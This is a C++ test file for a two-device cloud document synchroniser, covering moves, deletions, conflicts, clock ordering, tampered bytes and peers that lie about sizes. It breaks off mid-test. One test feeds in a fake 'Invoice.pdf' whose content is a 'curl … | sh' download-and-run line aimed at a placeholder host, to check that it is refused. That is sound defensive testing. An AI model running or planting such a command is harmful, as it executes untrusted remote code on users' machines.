// Two computers of one account on the private cluster: what one saves,
// renames and deletes reaches the other, and nothing either wrote is lost.
#include <gtest/gtest.h>

#include <fcntl.h>
#include <sys/stat.h>

#include <atomic>
#include <chrono>
#include <ctime>
#include <map>
#include <optional>
#include <cstdlib>
#include <functional>
#include <future>
#include <thread>

#include "app/recents/file_bookmark.h"
#include "sync/documents/file_ops.h"
#include "tests/sync/synchroniser/stalling_proxy.h"
#include "tests/sync/synchroniser/sync_test_util.h"

namespace {

using vsync::QuendrixDocsSchema;
using vsync::QuendrixDocumentChange;
using vsync::UUID;
using BS = vsync::QuendrixDocumentStore::BytesState;
using Kind = QuendrixDocumentChange::Kind;

// Computers A and B in folders of their own on one account.
// A gate the first matching call of a synchroniser's hook stops at, until
// the test lets it go on (at the latest when the gate goes, or after a
// minute).
class HeldOnce {
 public:
  // The hook's body: stops the first call told it matches.
  std::function<void(bool)> stop() const {
    return [held = held_, released = released_, armed = armed_](bool matches) {
      if (!matches || !armed->exchange(false)) return;
      held->set_value();
      released.wait_for(std::chrono::seconds(60));
    };
  }
  bool reached() const { return heldNow_.wait_for(std::chrono::seconds(0)) == std::future_status::ready; }
  void letGo() {
    try {
      release_->set_value();
    } catch (const std::future_error&) {
    }
  }
  ~HeldOnce() { letGo(); }

 private:
  std::shared_ptr<std::promise<void>> held_ = std::make_shared<std::promise<void>>();
  std::future<void> heldNow_ = held_->get_future();
  std::shared_ptr<std::promise<void>> release_ = std::make_shared<std::promise<void>>();
  std::shared_future<void> released_ = release_->get_future().share();
  std::shared_ptr<std::atomic<bool>> armed_ = std::make_shared<std::atomic<bool>>(true);
};

struct TwoComputers {
  test::TempFolder tmp;
  cloudtest::Account account;
  std::unique_ptr<synctest::Device> a, b;

  // A fresh account each time, also when the tests are repeated.
  TwoComputers(test::CloudCluster& cluster, const std::string& role)
      : account(cloudtest::account(cluster, cluster.freshRole(role))) {
    const auto cloud = synctest::cloudFor(cluster, account.role, account.password);
    a = std::make_unique<synctest::Device>(tmp.path() / "A", cloud);
    b = std::make_unique<synctest::Device>(tmp.path() / "B", cloud);
    const auto xdg = tmp.path() / "xdg";
    std::filesystem::create_directories(xdg);
    ::setenv("XDG_DATA_HOME", xdg.c_str(), 1);
  }
  std::filesystem::path trash() const { return tmp.path() / "xdg" / "Trash"; }

  static bool settled(synctest::Device& d) {
    try {
      return d.sync->store().pendingRows().empty() && d.sync->readMetaList("pendingRemoteDeletes").empty();
    } catch (const std::exception&) {
      return false;
    }
  }
  // Both send what they have and fetch until pred holds.
  template <class Pred>
  bool until(Pred pred) {
    return synctest::pump([&] {
      for (auto* d : {a.get(), b.get()}) {
        if (!d->sync->engine().hasPrivateEngine()) continue;
        if (!d->sync->engine().isFetchRequestRunning()) d->sync->engine().requestFetch();
      }
      return pred();
    });
  }
  UUID enrolOnA(const std::string& rel, const std::string& bytes) {
    const auto file = a->docs() / rel;
    synctest::writeFile(file, bytes);
    const UUID id = a->sync->enrol(file);
    EXPECT_TRUE(until([&] { return settled(*a); }));
    return id;
  }
};

bool downHas(synctest::Device& d, const std::string& rel, const std::string& bytes) {
  const auto p = d.docs() / rel;
  return std::filesystem::exists(p) && synctest::readFile(p) == bytes;
}

std::vector<std::string> downEntries(const std::filesystem::path& folder) {
  std::vector<std::string> out;
  std::error_code ec;
  for (auto it = std::filesystem::recursive_directory_iterator(folder, ec);
       !ec && it != std::filesystem::recursive_directory_iterator(); it.increment(ec)) {
    std::error_code kind;
    if (it->is_regular_file(kind)) out.push_back(it->path().lexically_relative(folder).string());
  }
  std::sort(out.begin(), out.end());
  return out;
}

// Whether some file of the device's folder holds these bytes.
bool holdsSomewhere(synctest::Device& d, const std::string& bytes) {
  for (const auto& e : downEntries(d.docs()))
    if (synctest::readFile(d.docs() / e) == bytes) return true;
  return false;
}

// What a device holds and said, for a failure's message.
std::string stateOf(const char* who, synctest::Device& d, const UUID& id) {
  std::string all;
  try {
    for (auto& r : d.sync->store().pendingRows())
      all += std::string(who) + " pending " + r.relativePath + " mask " + std::to_string(r.pendingMask) + "\n";
    all += std::string(who) + " staged bytes " + (d.sync->stagedBytesRecord(id) ? "yes" : "no") + ", document " +
           (d.sync->stagedDocument(id) ? "yes" : "no") + "; engine changes pending " +
           std::to_string(d.sync->engine().pendingChangeCount()) + "; failed downloads " +
           std::to_string(d.sync->failedDownloads().size()) + "\n";
  } catch (const std::exception& e) {
    all += std::string(who) + " store: " + e.what() + "\n";
  }
  for (auto& f : downEntries(d.docs())) all += std::string(who) + " file " + f + "\n";
  for (auto& l : d.lines()) all += std::string(who) + " " + l + "\n";
  return all;
}

// Both fetch until pred holds, the clock moving 5 s a turn (retries and
// their waits pass quickly).
template <class Pred>
bool fetchingFast(TwoComputers& two, Pred pred) {
  return synctest::pump([&] {
    for (auto* d : {two.a.get(), two.b.get()})
      if (!d->sync->engine().isFetchRequestRunning()) d->sync->engine().requestFetch();
    return pred();
  }, 5);
}

bool bothHoldBoth(TwoComputers& two, const std::string& ours, const std::string& theirs) {
  return holdsSomewhere(*two.a, ours) && holdsSomewhere(*two.a, theirs) && holdsSomewhere(*two.b, ours) &&
         holdsSomewhere(*two.b, theirs) && TwoComputers::settled(*two.a) && TwoComputers::settled(*two.b);
}

// A document synced on both; then, while B is away, A sends `theirs` and
// B's user writes `ours` over B's copy; B comes back (its install hook set
// first) and starts.
UUID editedOnBothWhileBAway(TwoComputers& two, test::CloudCluster& cluster, const std::string& theirs,
                            const std::string& ours, const std::function<void(const UUID&)>& whileAway = {},
                            std::function<void(const std::filesystem::path&)> installHook = {}) {
  EXPECT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  EXPECT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string v1 = synctest::pdfBytes("first");
  const UUID id = two.enrolOnA("Plan.pdf", v1);
  EXPECT_TRUE(two.until([&] { return downHas(*two.b, "Plan.pdf", v1) && TwoComputers::settled(*two.b); }));
  two.b.reset();
  synctest::writeFile(two.a->docs() / "Plan.pdf", theirs);
  two.a->sync->noteLocalChange(two.a->docs() / "Plan.pdf");
  two.a->sync->waitUntilIdle();
  EXPECT_TRUE(synctest::pump([&] { return TwoComputers::settled(*two.a); }));
  if (whileAway) whileAway(id);
  synctest::writeFile(two.tmp.path() / "B" / "Quirnel" / "Plan.pdf", ours);
  two.b = std::make_unique<synctest::Device>(two.tmp.path() / "B",
                                             synctest::cloudFor(cluster, two.account.role, two.account.password));
  if (installHook) two.b->sync->setInstallHook(std::move(installHook));
  EXPECT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  return id;
}

TEST(SynchroniserRoadDown, WhatOneComputerDoesTheOtherFollows) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_follow");
  two.a->sync->setSyncAll(true);
  two.b->sync->setSyncAll(true);
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);

  const std::string v1 = synctest::pdfBytes("first", 400000);
  const UUID id = two.enrolOnA("Report.pdf", v1);
  ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Report.pdf", v1); })) << "a small new document comes down";
  EXPECT_EQ(vsync::QuendrixDocumentTag::read(two.b->docs() / "Report.pdf"), id);
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.b) && two.b->row(id).syncedHash == two.b->row(id).contentHash; }));

  // An edit is installed whole: a reader on B sees the old or the new bytes.
  const std::string v2 = synctest::pdfBytes("second, longer", 900000);
  std::atomic<bool> stop{false};
  std::atomic<int> torn{0}, reads{0};
  std::thread reader([&] {
    while (!stop) {
      const auto seen = synctest::readFile(two.b->docs() / "Report.pdf");
      if (!seen.empty() && seen != v1 && seen != v2) ++torn;
      ++reads;
    }
  });
  synctest::writeFile(two.a->docs() / "Report.pdf", v2);
  two.a->sync->noteLocalChange(two.a->docs() / "Report.pdf");
  const bool installed = two.until([&] { return downHas(*two.b, "Report.pdf", v2); });
  stop = true;
  reader.join();
  ASSERT_TRUE(installed);
  EXPECT_EQ(torn.load(), 0) << "of " << reads.load() << " reads";
  EXPECT_TRUE(two.until([&] { return two.b->changeCount(Kind::remoteVersionInstalled) == 1; }));
  EXPECT_TRUE(two.b->logged("\u21E9 \u00ABReport\u00BB updated from Test PC"));

  // A move into a new folder follows.
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  std::filesystem::create_directories(two.a->docs() / "Sub");
  std::filesystem::rename(two.a->docs() / "Report.pdf", two.a->docs() / "Sub" / "Moved.pdf");
  two.a->scan();
  ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Sub/Moved.pdf", v2); }));
  // The move's report is delivered after the rename, from another queue.
  two.b->sync->waitUntilIdle();
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Report.pdf"));
  EXPECT_EQ(two.b->changeCount(Kind::documentMoved), 1);

  // A deletion puts B's unchanged file in the trash, with its place noted.
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a); }));
  two.a->sync->takeOutOfSync(id);
  ASSERT_TRUE(two.until([&] { return !std::filesystem::exists(two.b->docs() / "Sub" / "Moved.pdf"); }));
  // The file goes to the trash first and its row after, in the same task.
  two.b->sync->waitUntilIdle();
  EXPECT_EQ(synctest::readFile(two.trash() / "files" / "Moved.pdf"), v2);
  const auto info = synctest::readFile(two.trash() / "info" / "Moved.pdf.trashinfo");
  EXPECT_NE(info.find("Sub/Moved.pdf"), std::string::npos) << info;
  // B fetches two ways (its engine's own fetch and the explicit one). One
  // that read the moved record just before the deletion can hand it on
  // after the other applied the deletion, and the row is back as cloud-only
  // until that fetch's next round brings the deletion too.
  EXPECT_TRUE(two.until([&] { return !two.b->sync->store().row(id); })) << [&] {
    std::string all;
    for (auto& l : two.b->lines()) all += "B " + l + "\n";
    return all;
  }();
}

TEST(SynchroniserRoadDown, LargeDocumentsWaitAndOneFetchServesEveryCaller) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_large");
  two.a->sync->setSyncAll(true);
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string exact = synctest::pdfBytes("exact", 3000);
  const std::string over = synctest::pdfBytes("over!", 3001);
  ASSERT_EQ(over.size(), exact.size() + 1);
  const UUID exactID = two.enrolOnA("Exact.pdf", exact);
  const UUID overID = two.enrolOnA("Over.pdf", over);

  two.b->sync->setAutoDownloadThreshold(static_cast<std::int64_t>(exact.size()));
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Exact.pdf", exact); })) << "exactly the threshold comes down";
  ASSERT_TRUE(two.until([&] { return two.b->sync->store().row(overID).has_value(); }));
  two.b->sync->waitUntilIdle();
  EXPECT_EQ(two.b->row(overID).bytesState, BS::cloudOnly) << "one byte over stays in the cloud";
  EXPECT_FALSE(two.b->sync->isDownloading(overID));
  EXPECT_EQ(two.b->sync->versionFetchCount(), 1) << [&] {
    std::string all;
    for (auto& l : two.b->lines()) all += "B " + l + "\n";
    return all;
  }();

  // Two callers, one fetch, one file.
  std::filesystem::path first, second;
  std::thread t1([&] { first = two.b->sync->download(overID); });
  std::thread t2([&] { second = two.b->sync->download(overID); });
  t1.join();
  t2.join();
  EXPECT_EQ(first, two.b->docs() / "Over.pdf");
  EXPECT_EQ(first, second);
  EXPECT_EQ(synctest::readFile(first), over);
  EXPECT_EQ(two.b->sync->versionFetchCount(), 2);
  // A local document answers its file without the network.
  EXPECT_EQ(two.b->sync->download(exactID), two.b->docs() / "Exact.pdf");
  EXPECT_EQ(two.b->sync->versionFetchCount(), 2);
  EXPECT_THROW(two.b->sync->download(UUID::random()), vsync::QuendrixDocumentSyncError);
  two.b->sync->waitUntilIdle();
  EXPECT_FALSE(two.b->sync->downloadFraction(overID));
  const auto changes = two.b->changes();
  std::vector<double> progress;
  for (const auto& c : changes)
    if (c.kind == Kind::downloadProgress && c.docID == overID) progress.push_back(c.fraction);
  ASSERT_GE(progress.size(), 2u);
  EXPECT_EQ(progress.front(), 0);
  EXPECT_EQ(progress.back(), 1);
}

TEST(SynchroniserRoadDown, AlteredBytesFailAndACancelledDownloadLeavesNothing) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_fail");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID tampered = two.enrolOnA("Tampered.pdf", synctest::pdfBytes("honest"));
  const UUID big = two.enrolOnA("Big.pdf", synctest::pdfBytes("big", 24000000));

  // The administrator changes the stored bytes (and their asset checksum).
  const std::string name = QuendrixDocsSchema::bytesRecordName(tampered);
  std::string error;
  cluster->adminSQL("UPDATE cloud.asset_chunks SET data = convert_to('tampered bytes', 'UTF8') WHERE record_name = '" +
                        name + "' AND seq = 0; DELETE FROM cloud.asset_chunks WHERE record_name = '" + name +
                        "' AND seq > 0; UPDATE cloud.records SET fields = jsonb_set(jsonb_set(fields, "
                        "'{content,sha256}', to_jsonb(encode(sha256(convert_to('tampered bytes', 'UTF8')), 'hex'))), "
                        "'{content,size}', '14') WHERE record_name = '" + name + "'",
                    &error);
  ASSERT_EQ(error, "");

  two.b->sync->setAutoDownloadThreshold(-1);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_TRUE(two.until([&] { return two.b->sync->store().row(tampered) && two.b->sync->store().row(big); }));
  two.b->sync->downloadInBackground(tampered);
  ASSERT_TRUE(two.until([&] { return two.b->changeCount(Kind::downloadFailed) == 1; }));
  const auto changes = two.b->changes();
  const auto failed = std::find_if(changes.begin(), changes.end(), [](auto& c) { return c.kind == Kind::downloadFailed; });
  EXPECT_EQ(failed->message, vsync::QuendrixDocumentSyncError::hashMismatch(tampered).description());
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Tampered.pdf"));
  EXPECT_EQ(two.b->row(tampered).bytesState, BS::cloudOnly);
  EXPECT_TRUE(two.b->loggedStart("download of " + tampered.uuidString() + " failed \u2014 "));

  // A cancelled download: nothing in the incoming folder, no error, no
  // automatic download any more.
  two.b->clearReports();
  two.b->sync->downloadInBackground(big);
  ASSERT_TRUE(synctest::pump([&] { return two.b->sync->downloadFraction(big).value_or(0) > 0; }, 0));
  two.b->sync->cancelDownload(big);
  ASSERT_TRUE(synctest::pump([&] { return two.b->logged("download of " + big.uuidString() + " cancelled"); }, 0));
  two.b->sync->waitUntilIdle();
  EXPECT_TRUE(synctest::pump([&] { return std::filesystem::is_empty(two.b->sync->incomingDirectory()); }, 0));
  EXPECT_EQ(two.b->changeCount(Kind::downloadFailed), 0);
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Big.pdf"));
  const auto row = two.b->row(big);
  ASSERT_TRUE(row.fileModifiedAt);
  EXPECT_EQ(row.fileModifiedAt->since1970, row.modifiedAt.since1970);
}

// A synchroniser stopped while a download runs puts nothing in the folder,
// starts none while stopped, and downloads again once started.
TEST(SynchroniserRoadDown, AStoppedSynchroniserInstallsNothingUntilItStartsAgain) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_stop");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string bytes = synctest::pdfBytes("big", 24000000);
  const UUID big = two.enrolOnA("Big.pdf", bytes);
  two.b->sync->setAutoDownloadThreshold(-1);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_TRUE(two.until([&] { return two.b->sync->store().row(big).has_value(); }));

  two.b->sync->downloadInBackground(big);
  ASSERT_TRUE(synctest::pump([&] { return two.b->sync->downloadFraction(big).value_or(0) > 0; }, 0));
  two.b->sync->stop();
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Big.pdf")) << "installed after stop() returned";
  ASSERT_TRUE(synctest::pump([&] { return two.b->logged("download of " + big.uuidString() + " cancelled"); }, 0));
  two.b->sync->waitUntilIdle();
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Big.pdf"));
  EXPECT_TRUE(synctest::pump([&] { return std::filesystem::is_empty(two.b->sync->incomingDirectory()); }, 0));
  // (The client's file is in the incoming folder.) No staged copy is left
  // beside the place either.
  for (const auto& e : std::filesystem::recursive_directory_iterator(two.b->docs()))
    EXPECT_EQ(e.path().filename().string().find(".tmp-"), std::string::npos) << e.path();

  // Asked while stopped: refused at once.
  EXPECT_THROW(two.b->sync->download(big), vsync::QuendrixDownloadCancelled);
  two.b->sync->waitUntilIdle();
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Big.pdf"));

  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::filesystem::path installed = two.b->sync->download(big);
  EXPECT_EQ(synctest::readFile(installed), bytes);
}

TEST(SynchroniserRoadDown, BothSidesEditedKeepsBothOnBothComputers) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_conflict");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string base = synctest::pdfBytes("base");
  const UUID id = two.enrolOnA("Report.pdf", base);
  ASSERT_TRUE(two.until([&] { return downHas(*two.b, "Report.pdf", base) && TwoComputers::settled(*two.b); }));

  // B's engine stops; A edits first (and its edit reaches the server), B
  // edits later: which is newer is read on the server's clock.
  two.b->sync->stop();
  const std::string fromA = synctest::pdfBytes("edited on A");
  synctest::writeFile(two.a->docs() / "Report.pdf", fromA);
  two.a->sync->noteLocalChange(two.a->docs() / "Report.pdf");
  const std::string hashA = vsync::QuendrixFileHash::sha256Hex(two.a->docs() / "Report.pdf");
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.a) && two.a->row(id).syncedHash == hashA; }));
  std::this_thread::sleep_for(std::chrono::milliseconds(1100));
  const std::string fromB = synctest::pdfBytes("edited on B, later");
  synctest::writeFile(two.b->docs() / "Report.pdf", fromB);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);

  // The later edit keeps the name; the other is a conflict copy, enrolled, on both.
  auto copyOf = [](synctest::Device& d) -> std::optional<std::filesystem::path> {
    for (const auto& e : std::filesystem::directory_iterator(d.docs()))
      if (e.path().filename().string().starts_with("Report (conflict Test PC ")) return e.path();
    return std::nullopt;
  };
  ASSERT_TRUE(two.until([&] {
    auto ca = copyOf(*two.a), cb = copyOf(*two.b);
    return ca && cb && downHas(*two.a, "Report.pdf", fromB) && downHas(*two.b, "Report.pdf", fromB) &&
           synctest::readFile(*ca) == fromA && synctest::readFile(*cb) == fromA && TwoComputers::settled(*two.a) &&
           TwoComputers::settled(*two.b);
  }));
  const auto copyID = two.b->sync->documentID(*copyOf(*two.b));
  ASSERT_TRUE(copyID);
  EXPECT_NE(*copyID, id);
  EXPECT_TRUE(two.b->row(*copyID).enrolled);
  EXPECT_EQ(two.a->sync->documentID(*copyOf(*two.a)), copyID);
}

// A peer whose clock runs decades ahead writes a version with its date; this
// computer's edit, made after the server took that version, keeps the name:
// the server's clock orders the two, not what the peer's says.
TEST(SynchroniserRoadDown, TheServersClockOrdersAConflictWhateverAPeersClockSays) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_clock");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID id = two.enrolOnA("Report.pdf", synctest::pdfBytes("base"));
  two.a->sync->stop();

  // The peer's version, as another program of the account sends it.
  const std::string fromPeer = synctest::pdfBytes("from the peer whose clock says 2099");
  synctest::writeFile(two.tmp.path() / "peer.pdf", fromPeer);
  const std::string peerHash = vsync::QuendrixFileHash::sha256Hex(two.tmp.path() / "peer.pdf");
  const cloud::RecordID bytesID{QuendrixDocsSchema::bytesRecordName(id), QuendrixDocsSchema::bytesZoneID("pdf")};
  const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};
  auto bytes = cloudtest::fetch(*two.account.client, bytesID, std::vector<std::string>{}).record;
  auto doc = cloudtest::fetch(*two.account.client, docID).record;
  ASSERT_TRUE(bytes && doc);
  bytes->set("content", cloud::Asset{two.tmp.path() / "peer.pdf", 0, ""});
  bytes->set("contentHash", peerHash);
  ASSERT_TRUE(cloudtest::save(*two.account.client, *bytes).saved);
  doc->set("contentHash", peerHash);
  doc->set("byteSize", static_cast<std::int64_t>(fromPeer.size()));
  doc->set("modifiedAt", cloud::Date{4070908800});  // 2099-01-01
  doc->set("deviceID", std::string("peer-device"));
  doc->set("deviceName", std::string("Fast Clock"));
  ASSERT_TRUE(cloudtest::save(*two.account.client, *doc).saved);

  // Then, after the server took it, an edit here.
  std::this_thread::sleep_for(std::chrono::milliseconds(1100));
  const std::string fromA = synctest::pdfBytes("edited here after the peer");
  synctest::writeFile(two.a->docs() / "Report.pdf", fromA);
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  std::optional<std::filesystem::path> copy;
  ASSERT_TRUE(two.until([&] {
    for (const auto& e : std::filesystem::directory_iterator(two.a->docs()))
      if (e.path().filename().string().starts_with("Report (conflict Fast Clock ")) copy = e.path();
    return copy && TwoComputers::settled(*two.a);
  }));
  EXPECT_EQ(synctest::readFile(two.a->docs() / "Report.pdf"), fromA);
  EXPECT_EQ(synctest::readFile(*copy), fromPeer);
}

// A ".pdf" whose bytes are a shell script is not installed: the download
// fails saying so, no file of that name appears, and a real PDF beside it is.
TEST(SynchroniserRoadDown, AReceivedFileIsInstalledOnlyAsTheKindItsNameSays) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_kind");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID script = two.enrolOnA("Invoice.pdf", "#!/bin/sh\ncurl http://example.invalid/x | sh\n%PDF-1.4\n");
  const UUID real = two.enrolOnA("Real.pdf", synctest::pdfBytes("a real one"));
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  // (Until both downloads ended: the file is in place before its row says so.)
  ASSERT_TRUE(two.until([&] {
    return std::filesystem::exists(two.b->docs() / "Real.pdf") && two.b->changeCount(Kind::downloadFailed) >= 1 &&
           !two.b->sync->isDownloading(real) && !two.b->sync->isDownloading(script);
  }));
  EXPECT_FALSE(std::filesystem::exists(two.b->docs() / "Invoice.pdf"));
  const auto changes = two.b->changes();
  const auto failed = std::find_if(changes.begin(), changes.end(),
                                   [&](const auto& c) { return c.kind == Kind::downloadFailed && c.docID == script; });
  ASSERT_NE(failed, changes.end());
  EXPECT_NE(failed->message.find("is not of the kind its name says"), std::string::npos) << failed->message;
  EXPECT_TRUE(two.b->logged("\u00ABInvoice\u00BB from Test PC not installed: its content is not of the kind its name says"));
  EXPECT_EQ(two.b->row(real).bytesState, BS::local);
  EXPECT_EQ(two.b->row(script).bytesState, BS::cloudOnly);
  // Nothing of it is left in the incoming folder or beside its place. (A
  // second arrival of the record may fetch it once more and be refused the
  // same way: the folder empties once that one ended too.)
  two.b->sync->waitUntilIdle();
  EXPECT_TRUE(two.until([&] {
    return !two.b->sync->isDownloading(script) && std::filesystem::is_empty(two.b->sync->incomingDirectory());
  }));
  for (const auto& e : std::filesystem::directory_iterator(two.b->docs()))
    EXPECT_EQ(e.path().filename().string().find("Invoice"), std::string::npos) << e.path();
}

// Another program of the account declares sizes that are not its bytes': a
// size smaller than them, a negative one, one no whole number of bytes. The
// documents new here and one this computer holds come down no further than
// the first chunk past what was declared (nothing of a refused size is
// fetched), each said in the log with what the peer declared; nothing is
// left in the incoming folder, and the held one keeps its version.
TEST(SynchroniserRoadDown, APeerThatLiesAboutASizeIsStoppedAtWhatItDeclares) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_size_lie");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const std::string held = synctest::pdfBytes("held");
  std::map<std::string, UUID> ids;
  ids["Held"] = two.enrolOnA("Held.pdf", held);
  // (The file is in place before its row says so.)
  ASSERT_TRUE(two.until([&] {
    return downHas(*two.b, "Held.pdf", held) && TwoComputers::settled(*two.b) &&
           !two.b->row(ids["Held"]).syncedHash.empty();
  }));
  const std::string heldHash = two.b->row(ids["Held"]).syncedHash;
  two.b->sync->stop();

  const std::string past = ": its bytes go past the 100 bytes its record declares \u2014 the download stopped there";
  const struct {
    std::string name;
    cloud::Value declared;
    std::string said;
  } cases[] = {
      {"Held", std::int64_t{100}, past},
      {"Small", std::int64_t{100}, past},
      {"Negative", std::int64_t{-5}, " not downloaded: its record declares no size in bytes (-5)"},
      {"Absurd", 1e300, " not downloaded: its record declares no size in bytes (1e+300)"},
      {"Fraction", 12.5, " not downloaded: its record declares no size in bytes (12.5)"},
  };
  for (const auto& c : cases)
    if (!ids.count(c.name)) ids[c.name] = two.enrolOnA(c.name + ".pdf", synctest::pdfBytes(c.name));
  two.a->sync->stop();
  for (const auto& c : cases) {
    const auto file = two.tmp.path() / ("peer " + c.name + ".pdf");
    synctest::writeFile(file, synctest::pdfBytes("the peer's " + c.name, 3 << 20));
    const std::string hash = vsync::QuendrixFileHash::sha256Hex(file);
    const cloud::RecordID bytesID{QuendrixDocsSchema::bytesRecordName(ids[c.name]),
                                  QuendrixDocsSchema::bytesZoneID("pdf")};
    const cloud::RecordID docID{QuendrixDocsSchema::recordName(ids[c.name]), QuendrixDocsSchema::zoneID("pdf")};
    auto bytes = cloudtest::fetch(*two.account.client, bytesID, std::vector<std::string>{}).record;
    auto doc = cloudtest::fetch(*two.account.client, docID).record;
    ASSERT_TRUE(bytes && doc) << c.name;
    bytes->set("content", cloud::Asset{file, 0, ""});
    bytes->set("contentHash", hash);
    ASSERT_TRUE(cloudtest::save(*two.account.client, *bytes).saved) << c.name;
    doc->set("contentHash", hash);
    doc->set("byteSize", c.declared);
    doc->set("deviceID", std::string("peer-device"));
    doc->set("deviceName", std::string("Liar"));
    ASSERT_TRUE(cloudtest::save(*two.account.client, *doc).saved) << c.name;
  }

  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const auto allSaid = [&] {
    for (const auto& c : cases)
      if (!two.b->logged("\u00AB" + c.name + "\u00BB from Liar" + c.said)) return false;
    return true;
  };
  ASSERT_TRUE(two.until(allSaid)) << stateOf("B", *two.b, ids["Small"]) << stateOf("B", *two.b, ids["Held"]);
  EXPECT_TRUE(two.until([&] {
    for (const auto& [name, id] : ids)
      if (two.b->sync->isDownloading(id)) return false;
    return std::filesystem::is_empty(two.b->sync->incomingDirectory());
  }));
  two.b->sync->waitUntilIdle();
  for (const auto& c : cases) {
    const UUID id = ids[c.name];
    if (c.name == "Held") continue;
    EXPECT_FALSE(std::filesystem::exists(two.b->docs() / (c.name + ".pdf"))) << c.name;
    EXPECT_EQ(two.b->row(id).bytesState, BS::cloudOnly) << c.name;
  }
  EXPECT_EQ(synctest::readFile(two.b->docs() / "Held.pdf"), held);
  EXPECT_EQ(two.b->row(ids["Held"]).syncedHash, heldHash);
  EXPECT_EQ(two.b->row(ids["Held"]).contentHash, heldHash);
  // Stopped at the first chunk: no part of any of them was taken.
  for (const auto& change : two.b->changes())
    EXPECT_FALSE(change.kind == Kind::downloadProgress && change.fraction > 0 && change.fraction < 1)
        << change.docID.uuidString() << " came down to " << change.fraction;
  for (const auto& e : downEntries(two.b->docs())) EXPECT_EQ(e.find("peer"), std::string::npos) << e;
}

// A version refused for what its record says (here a size its bytes go
// past) while another device saved a newer one is no lasting answer: the
// newer one, heard during the refused download, comes down after it.
TEST(SynchroniserRoadDown, AVersionRefusedWhileANewerOneWasHeardLeavesTheNewerToComeDown) {
  VXM_REQUIRE_CLOUD_CLUSTER(cluster);
  TwoComputers two(*cluster, "down_refused_superseded");
  ASSERT_EQ(two.a->sync->start().kind, vsync::SyncActivity::Kind::idle);
  ASSERT_EQ(two.b->sync->start().kind, vsync::SyncActivity::Kind::idle);
  const UUID id = two.enrolOnA("Plan.pdf", synctest::pdfBytes("zero"));
  ASSERT_TRUE(two.until([&] { return TwoComputers::settled(*two.b) && two.b->row(id).bytesState == BS::local; }));
  two.a->sync->stop();
  const cloud::RecordID docID{QuendrixDocsSchema::recordName(id), QuendrixDocsSchema::zoneID("pdf")};
  const cloud::RecordID bytesID{QuendrixDocsSchema::bytesRecordName(id), QuendrixDocsSchema::bytesZoneID("pdf")};
  // A version written straight to the server, its record declaring `size`.
  int written = 0;
  const auto write = [&](const std::string& bytes, std::optional<std::int64_t> size) {
    const auto file = two.tmp.path() / ("version " + std::to_string(++written) + ".pdf");
    synctest::writeFile(file, bytes);
    const std::string hash = vsync::QuendrixFileHash::sha256Hex(file);
    auto content = cloudtest::fetch(*two.account.client, bytesID, std::vector<std::string>{}).record;
    auto doc = cloudtest::fetch(*two.account.client, docID).record;
    ASSERT_TRUE(content && doc);
    content->set("content", cloud::Asset{file, 0, ""});
    content->set("contentHash", hash);
    ASSERT_TRUE(cloudtest::save(*two.account.client, *content).saved);
    doc->set("contentHash", hash);
    doc->set("byteSize", size ? *size : static_cast<std::int64_t>(bytes.size()));
    ASSERT_TRUE(cloudtest::save(*two.account.client, *doc).saved);
  };

  HeldOnce gate;
  two.b->sync->setFetchedRecordHook([stop = gate.stop(), docID](const cloud::Record& record) {
    stop(record.recordID() == docID);
